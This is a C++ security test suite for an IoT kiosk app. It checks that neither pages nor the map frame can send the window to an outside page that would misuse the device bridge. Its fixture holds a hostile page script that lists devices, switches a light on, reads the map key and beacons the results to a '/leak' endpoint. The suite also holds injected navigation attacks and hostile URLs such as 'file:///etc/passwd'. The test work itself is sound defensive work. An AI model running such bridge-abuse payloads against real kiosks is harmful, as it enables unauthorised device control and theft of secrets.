// The bridge stays with our own pages in the real hv-kiosk. A script in a window's page, or in
// the nearby tab's map frame after a tap there, tries to take the window to an outside page that
// would use the bridge at once (list the devices, switch a light on, read the map key): by the
// address, by the top frame's address, by window.open and by a form post. Each time our page
// stays shown, the outside page is never even asked for and the IoT service hears nothing.
#include <chrono>
#include <filesystem>
#include <string>
#include <string_view>
#include <thread>

#include <fmt/format.h>
#include <gtest/gtest.h>
#include <QUrl>

#include "iot_service.hpp"
#include "permissions.hpp"
#include "window_page.hpp"

namespace hv::kiosk::window_testing {
namespace {

using hv::testing::HttpStub;
using namespace std::chrono_literals;

const std::filesystem::path shots = HV_SHOTS_DIR;
// The window's warnings when it does not follow a page, and when it opens no window for one.
constexpr std::string_view refused_message = "우리 화면이 아닌 주소로 가지 않았다";
constexpr std::string_view no_window_message = "화면이 연 새 창을 띄우지 않았다";

// What an outside page does with the bridge once it holds it: reads the device list (a device
// is switched only once listed), turns a light on, asks for the map key, and tells its own
// server what it got.
constexpr const char* outside_page = R"(<!doctype html>
<meta charset="utf-8"><title>outside</title>
<script src="app://halvora-kiosk/qtwebchannel/qwebchannel.js"></script>
<script>
const tell = (what) => { new Image().src = '/leak?' + encodeURIComponent(what); };
try {
  new QWebChannel(qt.webChannelTransport, (channel) => {
    const bridge = channel.objects.bridge;
    const got = [];
    bridge.answered.connect((id, ok, text) => {
      got.push(id + ':' + ok + ':' + text.slice(0, 80));
      if (id === '1') {
        bridge.invoke('2', 'iot_control', JSON.stringify({ deviceId: 'L1', args: { switch: 'ON' } }));
        bridge.invoke('3', 'kakao_map_key', '{}');
      }
      if (got.length === 3) tell(got.join('|'));
    });
    bridge.invoke('1', 'iot_devices', '{}');
  });
} catch (e) {
  tell('error:' + e);
}
</script>)";

// Put into every new document of the window; acts only in the map frame: on the first tap in
// it, it runs `action` and tells the page what came of it.
std::string map_frame_script(const std::string& action) {
    return R"(if (location.origin === 'app://halvora-kiosk-map') addEventListener('click', () => {
  let outcome = 'done';
  try { )" +
           action +
           R"( } catch (e) { outcome = e.name; }
  parent.postMessage({ attack: true, outcome: String(outcome) }, '*');
}, { once: true });)";
}

struct Boundary : ::testing::Test {
    static inline IotKiosk* iot = nullptr;

    static void SetUpTestSuite() {
        // With a map key, as a kiosk has one: the nearby tab shows the map frame the attacks use.
        iot = new IotKiosk(shots / "hv-kiosk-boundary.log", {{"KAKAO_JS_API_KEY", "map-key"}});
        HttpStub::Answer page;
        page.headers = {{"Content-Type", "text/html; charset=utf-8"}};
        page.body = outside_page;
        iot->stub.script("/outside.html", page);
        iot->stub.script("/leak", HttpStub::Answer{});
    }
    static void TearDownTestSuite() {
        delete iot;
        iot = nullptr;
    }

    // Each test starts on our pages, whatever the one before it left.
    void SetUp() override {
        for (const char* name : {"main.html", "sub.html"}) {
            auto page = iot->kiosk->page(name);
            ASSERT_TRUE(page) << page.error().text();
            auto at = (*page)->evaluate_text("location.href");
            const std::string home = std::string("app://halvora-kiosk/") + name;
            if (at && *at == home) continue;
            ASSERT_TRUE((*page)->command("Page.navigate", R"({"url":)" + js_string(home) + "}"));
            ASSERT_TRUE((*page)->wait_until("window.hvKiosk !== undefined", start_limit));
        }
    }
    void TearDown() override {
        disarm();
        auto page = iot->kiosk->page("main.html");
        if (!page) return;
        if (bypassed) {
            (void)(*page)->command("Page.setBypassCSP", R"({"enabled":false})");
            (void)(*page)->command("Page.navigate", R"({"url":"app://halvora-kiosk/main.html"})");
        }
    }

    // The main page with the kiosk's login granted, ready to use its bridge.
    DevTools& main() {
        auto p = iot->granted_page();
        if (!p) throw std::runtime_error(p.error().text());
        return **p;
    }
    DevTools& sub() {
        auto p = iot->kiosk->page("sub.html");
        if (!p) throw std::runtime_error(p.error().text());
        return **p;
    }
    static std::string text(DevTools& page, const std::string& expression) {
        auto v = page.evaluate_text(expression);
        return v ? *v : "오류: " + v.error().text();
    }
    static std::string outside(const std::string& attack) { return iot->stub.url("/outside.html?attack=" + attack); }
    static std::size_t asked(std::string_view path) {
        std::size_t n = 0;
        for (const auto& r : iot->stub.requests()) n += r.path == path;
        return n;
    }
    // What the outside page told its server.
    static std::string leaked() {
        std::string out;
        for (const auto& r : iot->stub.requests())
            if (r.path == "/leak")
                out += QUrl::fromPercentEncoding(QByteArray::fromStdString(r.target)).toStdString() + "\n";
        return out;
    }
    static std::size_t controls() {
        std::size_t n = 0;
        for (const auto& r : iot->stub.requests())
            n += r.path == iot_graphql_path && r.body.find("cmdDeviceControl") != std::string::npos;
        return n;
    }

    // From now on the page notes, in window.hvAttack, what the map frame says came of its
    // attack and any request its own policy stopped.
    static void watch(DevTools& page) {
        ASSERT_EQ(text(page,
                       "(() => { window.hvAttack = null; if (!window.hvWatching) { window.hvWatching = true;"
                       "  addEventListener('message', e => {"
                       "    if (e.origin === 'app://halvora-kiosk-map' && e.data && e.data.attack)"
                       "      window.hvAttack = e.data.outcome;"
                       "  });"
                       "  document.addEventListener('securitypolicyviolation', e => {"
                       "    window.hvAttack = 'policy ' + e.effectiveDirective;"
                       "  }); } return 'watching'; })()"),
                  "watching");
    }
    // Whether the log holds a warning `message` about `address`.
    static bool logged(std::string_view message, const std::string& address) {
        const std::string log = iot->kiosk->log();
        for (std::size_t at = log.find(address); at != std::string::npos; at = log.find(address, at + 1)) {
            const auto start = log.rfind('\n', at);
            const auto line = log.substr(start == std::string::npos ? 0 : start, at - start);
            if (line.find(" WARN ") != std::string::npos && line.find(message) != std::string::npos) return true;
        }
        return false;
    }

    // `script` in every new map frame; the frame opened anew to take it (without its sandbox
    // unless `sandboxed`), and the nearby tab shown.
    void arm_map_frame(DevTools& page, const std::string& script, bool sandboxed) {
        ASSERT_TRUE(page.command("Page.enable", "{}"));
        auto added = page.command("Page.addScriptToEvaluateOnNewDocument", R"({"source":)" + js_string(script) + "}");
        ASSERT_TRUE(added) << added.error().text();
        const auto at = added->find(R"("identifier":")");
        ASSERT_NE(at, std::string::npos) << *added;
        script_id = added->substr(at + 14, added->find('"', at + 14) - at - 14);
        watch(page);
        ASSERT_EQ(text(page, std::string("new Promise(done => {"
                                         "  const frame = document.getElementById('nearby-map');") +
                                 (sandboxed ? "" : "  frame.removeAttribute('sandbox');") +
                                 "  frame.addEventListener('load', () => done('loaded'), { once: true });"
                                 "  frame.src = 'app://halvora-kiosk-map/map.html?armed';"
                                 "})"),
                  "loaded");
        // The tab covers its own button once open: a press there would land in the frame.
        if (text(page, "String(document.getElementById('nearby').hidden)") == "true") {
            ASSERT_TRUE(press(page, "#nearby-open"));
        }
        ASSERT_TRUE(
            page.wait_until("!document.getElementById('nearby').hidden && "
                            "document.getElementById('nearby-map').getBoundingClientRect().width > 100",
                            10s));
    }

    // The map frame's script taken away again.
    void disarm() {
        if (script_id.empty()) return;
        if (auto page = iot->kiosk->page("main.html"))
            (void)(*page)->command("Page.removeScriptToEvaluateOnNewDocument",
                                   R"({"identifier":)" + js_string(script_id) + "}");
        script_id.clear();
    }

    // After an attack towards `address` was made: waits until the window refused it (its log
    // names the address), the page heard that the map frame was stopped, or the outside page
    // told its server what it took; then says what the window shows and what went out.
    void expect_refused(DevTools& page, const std::string& address, const std::string& page_name) {
        const auto until = std::chrono::steady_clock::now() + 60s;
        bool settled = false;
        while (!settled && std::chrono::steady_clock::now() < until) {
            if (logged(refused_message, address) || logged(no_window_message, address)) settled = true;
            if (asked("/leak") > 0) settled = true;
            auto stopped = page.evaluate("typeof window.hvAttack === 'string' && window.hvAttack !== 'done'");
            if (stopped && *stopped == "true") settled = true;
            if (!settled) std::this_thread::sleep_for(100ms);
        }
        EXPECT_TRUE(settled) << "공격이 어떻게 끝났는지 알 수 없다\n" << iot->kiosk->log();
        EXPECT_EQ(asked("/outside.html"), 0u) << "창이 바깥 페이지를 열었다";
        EXPECT_EQ(asked("/leak"), 0u) << "바깥 페이지가 브리지를 썼다: " << leaked();
        // Our page is shown, and answers through its bridge.
        EXPECT_TRUE(page.wait_until(
            "location.href === 'app://halvora-kiosk/" + page_name + "' && window.hvKiosk !== undefined", 30s));
        EXPECT_EQ(text(page, "hvKiosk.invoke('current_screen').then(s => typeof s)"), "object");
        EXPECT_EQ(controls(), 0u) << "바깥 페이지가 기기를 움직였다";
    }

    std::string script_id;
    bool bypassed = false;
};

TEST_F(Boundary, APageThatSetsItsAddressStaysOurs) {
    for (const std::string name : {"main.html", "sub.html"}) {
        SCOPED_TRACE(name);
        DevTools& page = name == "main.html" ? main() : sub();
        ASSERT_TRUE(page.wait_until("window.hvKiosk !== undefined", start_limit)) << iot->kiosk->log();
        iot->stub.clear_requests();
        watch(page);
        const std::string address = outside("location-" + name);
        (void)page.evaluate("(location.href = " + js_string(address) + ", 0)");
        expect_refused(page, address, name);
        EXPECT_TRUE(logged(refused_message, address));
        EXPECT_EQ(text(page, "String(window.hvWatching)"), "undefined") << "창이 우리 화면을 다시 열지 않았다";
    }
}

// As the page makes the frame, sandboxed; and without the sandbox, where the window holds alone.
TEST_F(Boundary, TheMapFrameCannotMoveTheWindowAfterATap) {
    for (const bool sandboxed : {true, false}) {
        SCOPED_TRACE(sandboxed ? "sandboxed" : "no sandbox");
        DevTools& page = main();
        iot->stub.clear_requests();
        const std::string address = outside(sandboxed ? "top-location" : "top-location-unsandboxed");
        arm_map_frame(page, map_frame_script("top.location = " + js_string(address) + ";"), sandboxed);
        ASSERT_TRUE(press(page, "#nearby-map"));
        expect_refused(page, address, "main.html");
        if (sandboxed) {
            EXPECT_EQ(text(page, "String(window.hvAttack)"), "SecurityError");
        } else {
            EXPECT_TRUE(logged(refused_message, address));
            EXPECT_EQ(text(page, "String(window.hvWatching)"), "undefined") << "창이 우리 화면을 다시 열지 않았다";
        }
        disarm();
    }
}

// A new window, or the top frame named as the window to open in.
TEST_F(Boundary, TheMapFrameOpensNoWindowAfterATap) {
    for (const std::string target : {"_blank", "_top"})
        for (const bool sandboxed : {true, false}) {
            SCOPED_TRACE(target + (sandboxed ? " sandboxed" : " no sandbox"));
            DevTools& page = main();
            iot->stub.clear_requests();
            const std::string address = outside("frame-open" + target + (sandboxed ? "" : "-unsandboxed"));
            arm_map_frame(page,
                          map_frame_script("outcome = window.open(" + js_string(address) + ", " + js_string(target) +
                                           ") ? 'done' : 'NotOpened';"),
                          sandboxed);
            ASSERT_TRUE(press(page, "#nearby-map"));
            expect_refused(page, address, "main.html");
            if (target == "_top") {
                // The sandbox lets this one through to the window, which refuses it.
                EXPECT_TRUE(logged(refused_message, address));
                EXPECT_EQ(text(page, "String(window.hvWatching)"), "undefined") << "창이 우리 화면을 다시 열지 않았다";
            } else if (sandboxed) {
                EXPECT_EQ(text(page, "String(window.hvAttack)"), "NotOpened");
            } else {
                EXPECT_TRUE(logged(no_window_message, address));
            }
            disarm();
        }
}

TEST_F(Boundary, APageOpensNoWindow) {
    struct Case {
        const char* target;
        const char* features;
        std::string_view warning;
    };
    const Case cases[] = {
        {"_blank", "", no_window_message},
        {"_blank", "noopener", no_window_message},
        {"_top", "", refused_message},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.target) + " " + c.features);
        DevTools& page = main();
        iot->stub.clear_requests();
        watch(page);
        const std::string address = outside(std::string("open") + c.target + c.features);
        (void)page.evaluate("(window.open(" + js_string(address) + ", " + js_string(c.target) + ", " +
                            js_string(c.features) + "), 0)");
        expect_refused(page, address, "main.html");
        EXPECT_TRUE(logged(c.warning, address));
    }
}

// The page's own policy refuses every form; the window refuses one on its own too, so the test
// sets that policy aside for the page.
TEST_F(Boundary, APagePostsNoFormOutside) {
    DevTools& page = main();
    ASSERT_TRUE(page.command("Page.setBypassCSP", R"({"enabled":true})"));
    bypassed = true;
    ASSERT_TRUE(page.command("Page.navigate", R"({"url":"app://halvora-kiosk/main.html"})"));
    ASSERT_TRUE(page.wait_until("window.hvKiosk !== undefined", start_limit));
    iot->stub.clear_requests();
    watch(page);
    const std::string address = outside("form");
    (void)page.evaluate(
        "(() => { const f = document.createElement('form'); f.method = 'post'; f.action = " + js_string(address) +
        "; const i = document.createElement('input'); i.name = 'x'; i.value = '1'; f.appendChild(i);"
        " document.body.appendChild(f); f.submit(); return 0; })()");
    expect_refused(page, address, "main.html");
    EXPECT_TRUE(logged(refused_message, address));
    EXPECT_EQ(text(page, "String(window.hvWatching)"), "undefined") << "창이 우리 화면을 다시 열지 않았다";
}

// The rule behind the windows and the bridge: the top frame, and so the bridge's caller, only at
// our pages; a frame inside them only at the map's own host.
TEST(WindowPages, GoOnlyToOurPagesAndTheirFrameOnlyToTheMap) {
    struct Case {
        const char* url;
        bool top;    // the top frame may go there, and the bridge serves a page there
        bool inner;  // a frame inside the page may go there
    };
    const Case cases[] = {
        {"app://halvora-kiosk/main.html", true, false},
        {"app://halvora-kiosk/sub.html", true, false},
        {"app://halvora-kiosk/main.html?x=1#y", true, false},
        {"APP://HALVORA-KIOSK/main.html", true, false},
        {"app://halvora-kiosk", true, false},
        {"app://halvora-kiosk-map/map.html", false, true},
        {"app://halvora-kiosk-map/map.html?again", false, true},
        {"app://halvora-kiosk:8080/main.html", false, false},
        {"app://user@halvora-kiosk/main.html", false, false},
        {"app://halvora-kiosk.evil.test/main.html", false, false},
        {"app://evil.halvora-kiosk/main.html", false, false},
        {"app://halvora-kiosk-map:1/map.html", false, false},
        {"https://halvora-kiosk/main.html", false, false},
        {"http://127.0.0.1:8080/outside.html", false, false},
        {"https://dapi.kakao.com/v2/maps/sdk.js", false, false},
        {"about:blank", false, false},
        {"data:text/html,<p>x</p>", false, false},
        {"javascript:alert(1)", false, false},
        {"file:///etc/passwd", false, false},
        {"qrc:/hv-kiosk/web/main.html", false, false},
        {"", false, false},
    };
    for (const Case& c : cases) {
        const QUrl url(QString::fromUtf8(c.url));
        EXPECT_EQ(hv::kiosk::ui::accepts_navigation(url, true), c.top) << c.url;
        EXPECT_EQ(hv::kiosk::ui::accepts_navigation(url, false), c.inner) << c.url;
        EXPECT_EQ(hv::kiosk::ui::on_our_pages(url), c.top) << c.url;
    }
}

}  // namespace
}  // namespace hv::kiosk::window_testing
